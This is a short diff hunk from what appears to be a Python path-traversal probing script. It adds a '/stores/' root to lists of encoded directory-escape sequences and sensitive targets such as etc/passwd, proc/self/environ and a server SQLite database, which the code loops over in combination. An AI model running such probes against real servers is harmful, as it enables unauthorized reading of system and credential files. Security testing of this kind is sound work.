@@ -391,7 +391,7 @@ def paths(server, a):
     escapes = ["../", "..%2f", "%2e%2e/", "%2e%2e%2f", "..%5c", "....//", "%252e%252e%252f"]
     targets = ["server.sqlite", "port", "scenario.json", "etc/passwd", "proc/self/environ", "pallion.json"]
     roots = ["/content/", "/content/kessa/base/", "/legal/", "/pictures/", "/content/packs/en/", "/localization/1.0.0/", "/link/",
-             "/member/", f"{API}deck/share/textView/", "/points/exchange/", f"{API}downloadList/"]
+             "/member/", f"{API}deck/share/textView/", "/points/exchange/", "/stores/", f"{API}downloadList/"]
     for root in roots:
         for escape in escapes:
             for target in targets:
